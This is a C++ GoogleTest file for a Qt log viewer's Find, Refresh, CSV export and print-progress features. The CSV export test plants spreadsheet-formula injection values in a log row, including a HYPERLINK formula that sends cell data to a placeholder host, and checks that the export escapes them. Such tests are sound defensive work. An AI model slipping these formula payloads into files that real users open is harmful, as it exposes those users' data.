// What support adds to the log viewer: Find and Find Next over every column, Refresh, Export to CSV (checked
// against python3-dbfread's reading of the same log) and printing that shows progress and can be cancelled.
#include "LogFixture.h"
#include "log/viewer/LogCsv.h"
#include "log/viewer/TfrmViewLog.h"

#include <QAction>
#include <QApplication>
#include <QDir>
#include <QFile>
#include <QPrinter>
#include <QProcess>
#include <QProgressDialog>
#include <QTableView>
#include <QTemporaryDir>
#include <QTest>
#include <QTimer>
#include <gtest/gtest.h>

using logviewer::TfrmViewLog;

namespace {

const char* const Python = "/usr/bin/python3";

bool haveDbfread()
{
    QProcess p;
    p.start(Python, {"-c", "import dbfread"});
    return p.waitForFinished(20000) && p.exitStatus() == QProcess::NormalExit && p.exitCode() == 0;
}

// Rows with what CSV must quote (comma, quote, line breaks) and 8-bit text of the practice's code page.
void writeRows(const logtest::ProgramFolder& program)
{
    auto log = program.openLog();
    log->WriteLogRow("10.0.0.5:50231", "10.0.0.5:50231", "MSH|^~\\&|LCM\rQRD|1|R|I|77|||1^RD|CH001|DEM",
                     logtest::answer("AA", ""));
    program.settings().write(platform::Settings::TransferType, "Serial");
    log->WriteLogRow("COM1", "COM1", "QRD|M\xFCller^Ren\xE9\r\n\"quoted\", with comma",
                     logtest::answer("AE", "Patient M\xFCller, \"Ren\xE9\" not found"));
    program.settings().write(platform::Settings::TransferType, "Network");
    log->WriteLogRow("/srv/lab/requests", "/srv/lab/results", "QRD|X", logtest::answer("AE", "Stra\xDF" "e"));
}

QTableView* grid(TfrmViewLog& frm) { return frm.wwDBGrid1; }
int currentRow(TfrmViewLog& frm) { return frm.wwDBGrid1->currentIndex().row(); }

TEST(LogViewerSupport, FindSearchesEveryColumnAndF3FindsTheNextMatch)
{
    logtest::ProgramFolder program;
    writeRows(program);
    TfrmViewLog frm(program.folder(), {});
    frm.show();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(&frm));
    QApplication::setActiveWindow(&frm);
    std::vector<QString> asked;
    frm.askFindText = [&](const QString& previous) -> std::optional<QString> {
        asked.push_back(previous);
        return QString::fromUtf8("müller"); // the 8-bit text as the screen shows it, any case
    };

    EXPECT_EQ(currentRow(frm), 0);
    QTest::keyClick(grid(frm), Qt::Key_F, Qt::ControlModifier);
    ASSERT_EQ(asked.size(), 1u);
    EXPECT_EQ(currentRow(frm), 1);
    // A picture of the found row for people to look at.
    QDir(QStringLiteral(DOVEX_BINARY_DIR)).mkpath(QStringLiteral("screenshots"));
    frm.grab().save(QStringLiteral(DOVEX_BINARY_DIR "/screenshots/logviewer-find.png"));
    // Only row 1 has it: F3 goes round to it again.
    QTest::keyClick(grid(frm), Qt::Key_F3);
    EXPECT_EQ(currentRow(frm), 1);

    // Other columns: the response port of row 2, the transport type of row 0 after wrapping round.
    frm.findText = "results";
    QTest::keyClick(grid(frm), Qt::Key_F3);
    EXPECT_EQ(currentRow(frm), 2);
    frm.findText = "tcp";
    EXPECT_TRUE(frm.findNext());
    EXPECT_EQ(currentRow(frm), 0);
    frm.findText = "nowhere";
    EXPECT_FALSE(frm.findNext());
    EXPECT_EQ(currentRow(frm), 0);
    EXPECT_EQ(asked.size(), 1u);

    // The same commands in the grid's context menu, and the window's own layout untouched.
    QStringList menu;
    for (QAction* a : grid(frm)->actions())
        menu << a->text();
    EXPECT_EQ(menu, (QStringList{"Find...", "Find Next", "Refresh", "Export to CSV..."}));
    EXPECT_EQ(grid(frm)->contextMenuPolicy(), Qt::ActionsContextMenu);
}

TEST(LogViewerSupport, RefreshTakesTheRowsWrittenSinceTheWindowOpened)
{
    logtest::ProgramFolder program;
    writeRows(program);
    TfrmViewLog frm(program.folder(), {});
    frm.show();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(&frm));
    QApplication::setActiveWindow(&frm);
    grid(frm)->setCurrentIndex(grid(frm)->model()->index(2, 0));

    {
        auto log = program.openLog();
        log->WriteLogRow("10.0.0.7:1", "10.0.0.7:1", "QRD|NEW", logtest::answer("AA", ""));
    }
    EXPECT_EQ(grid(frm)->model()->rowCount(), 3);
    QTest::keyClick(grid(frm), Qt::Key_F5);
    ASSERT_EQ(grid(frm)->model()->rowCount(), 4);
    EXPECT_EQ(grid(frm)->model()->index(3, 1).data().toString(), "10.0.0.7:1");
    EXPECT_EQ(currentRow(frm), 2);
}

TEST(LogViewerSupport, CsvExportIsWhatDbfreadReadsInUtf8)
{
    if (!haveDbfread())
        GTEST_SKIP() << "python3-dbfread is not installed";
    logtest::ProgramFolder program;
    writeRows(program);
    // A peer's bytes that a spreadsheet would take for formulas.
    program.openLog()->WriteLogRow("@SUM(A1:A9)", "-2+3", "\tQRD|=1",
                                   logtest::answer("AE", "=HYPERLINK(\"http://example.invalid/\"&A1,\"Click\")"));
    QTemporaryDir out;
    const QString csvPath = out.filePath("log.csv");
    std::vector<std::string> errors;
    TfrmViewLog frm(program.folder(), [&](const std::string& e) { errors.push_back(e); });
    frm.askCsvPath = [&] { return csvPath; };
    frm.actExportCsv->trigger();
    ASSERT_TRUE(QFile::exists(csvPath));
    EXPECT_TRUE(errors.empty());

    QProcess check;
    check.start(Python, {QStringLiteral(DOVEX_SOURCE_DIR "/tests/e2e/logviewer/csv_vs_dbfread.py"), csvPath,
                         QString::fromStdString(program.logPath()), "cp1252"});
    ASSERT_TRUE(check.waitForFinished(60000));
    EXPECT_EQ(check.exitCode(), 0) << check.readAllStandardOutput().toStdString()
                                   << check.readAllStandardError().toStdString();

    // The quoting itself, on the row with a comma, quotes and a line break.
    QFile f(csvPath);
    ASSERT_TRUE(f.open(QIODevice::ReadOnly));
    const QByteArray csv = f.readAll();
    EXPECT_TRUE(csv.startsWith("\xEF\xBB\xBFTransport Type,Receive Port,Response Port,Result,Request\r\n"));
    EXPECT_TRUE(csv.contains(",'@SUM(A1:A9),'-2+3,\"'=HYPERLINK(\"\"http://example.invalid/\"\"&A1,\"\"Click\"\")\",'\tQRD|=1"))
        << csv.toStdString();
    EXPECT_TRUE(csv.contains(QString::fromUtf8("Serial,COM1,COM1,\"Patient Müller, \"\"René\"\" not found\",\"QRD|Müller^René\r\n"
                                               "\"\"quoted\"\", with comma        \"\r\n")
                                 .toUtf8()))
        << csv.toStdString();

    // A file that cannot be written is reported and nothing is left behind.
    const QString bad = out.filePath("no-such-folder/log.csv");
    EXPECT_FALSE(frm.exportCsv(bad));
    ASSERT_EQ(errors.size(), 1u);
    EXPECT_TRUE(errors[0].starts_with("Cannot write ")) << errors[0];
    EXPECT_FALSE(QFile::exists(bad));
}

TEST(LogViewerSupport, CodePageOfTheTableIsUsedForTheText)
{
    EXPECT_EQ(logviewer::fromCodePage("M\xFCller", "windows-1252"), QString::fromUtf8("Müller"));
    EXPECT_EQ(logviewer::fromCodePage("M\x81ller", "IBM850"), QString::fromUtf8("Müller"));
    EXPECT_EQ(logviewer::fromCodePage("M\xFCller", ""), QString::fromUtf8("Müller"));
}

// Many rows without a table: printing them takes long enough to watch.
class ManyRows : public logviewer::LogRowSource {
public:
    int count() const override { return 4000; }
    logviewer::LogRow row(int index) const override
    {
        return {"TCP", "10.0.0.5:" + std::to_string(index), "10.0.0.5:1", "Data Sent OK",
                "MSH|^~\\&|LCM\rQRD|" + std::to_string(index) + "|R|I"};
    }
};

TEST(LogViewerSupport, PrintingManyRowsShowsProgressAndCanBeCancelled)
{
    logtest::ProgramFolder program;
    TfrmViewLog frm(program.folder(), {});
    frm.show();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(&frm));
    QTemporaryDir out;
    QPrinter printer(QPrinter::HighResolution);
    logviewer::LogReport::setUpPrinter(printer);
    printer.setOutputFormat(QPrinter::PdfFormat);
    printer.setOutputFileName(out.filePath("log.pdf"));

    int seenAt = -1;
    QTimer poll;
    poll.setInterval(20);
    QObject::connect(&poll, &QTimer::timeout, [&] {
        auto* progress = frm.findChild<QProgressDialog*>(QStringLiteral("printProgress"));
        if (progress && progress->isVisible() && seenAt < 0) {
            seenAt = progress->value();
            EXPECT_EQ(progress->labelText(), "Printing the log...");
            progress->cancel();
        }
    });
    poll.start();
    const ManyRows rows;
    EXPECT_FALSE(frm.printReport(printer, rows));
    poll.stop();
    EXPECT_GE(seenAt, 0) << "no progress window came up";
    EXPECT_LT(seenAt, 2 * rows.count());
    EXPECT_EQ(frm.findChild<QProgressDialog*>(QStringLiteral("printProgress")), nullptr);
}

} // namespace
